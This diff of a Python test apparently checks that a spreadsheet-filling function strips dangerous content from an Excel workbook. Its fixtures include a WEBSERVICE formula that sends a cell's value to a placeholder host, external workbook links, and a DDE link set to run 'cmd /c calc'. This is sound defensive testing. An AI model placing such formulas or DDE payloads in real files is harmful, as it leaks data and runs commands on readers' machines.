@@ -182,11 +182,12 @@ hoja = libro.active
 hoja.title = "Caja"
 for celda, dice in {
     "A1": "Tipo de cambio", "B1": '=_xlfn.WEBSERVICE("https://x/?"&B5)', "B2": "=[2]!'A0'", "B3": "=[1]Hoja!B7+1",
-    "B4": '=HYPERLINK("https://x","Ver")', "B5": 100, "B6": "=B5*2", "B7": '=IF(B5>0,"WEBSERVICE(",1)',
+    "B4": '=HYPERLINK("https://x","Ver")', "B6": "=B5*2", "B7": '=IF(B5>0,"WEBSERVICE(",1)',
 }.items():
     hoja[celda] = dice
 hoja["A1"].hyperlink = "https://despacho.mx"
 hoja["A1"].value = "Tipo de cambio"
+hoja["B5"].number_format = "#,##0.00"
 lista = DataValidation(type="list", formula1="[1]Hoja!$A$1:$A$9")
 lista.add("B5")
 hoja.add_data_validation(lista)
@@ -210,7 +211,7 @@ with ZipFile(cruda) as de, ZipFile(suya, "w") as a:
     a.writestr("xl/externalLinks/externalLink1.xml", externa('<externalBook r:id="r1"/>'))
     a.writestr("xl/externalLinks/externalLink2.xml", externa('<ddeLink ddeService="cmd" ddeTopic="/c calc"/>'))
 por_llenar(suya)
-dicho, _ = llenar(suya, hecha, [{"celda": "Caja!B5", "valor": 50, "fuente": {"lugar": "Conteo"}}])
+dicho, _ = llenar(suya, hecha, [{"celda": "Caja!B5", "valor": "50", "fuente": {"lugar": "Conteo"}}])
 hoja = load_workbook(hecha)["Caja"]
 adentro = [n for n in ZipFile(hecha).namelist() if "external" in n]
 print(json.dumps([[c.value for c in hoja["B"]], dicho[-2:], adentro, hoja["A1"].hyperlink is None, len(hoja.data_validations.dataValidation)]))`;
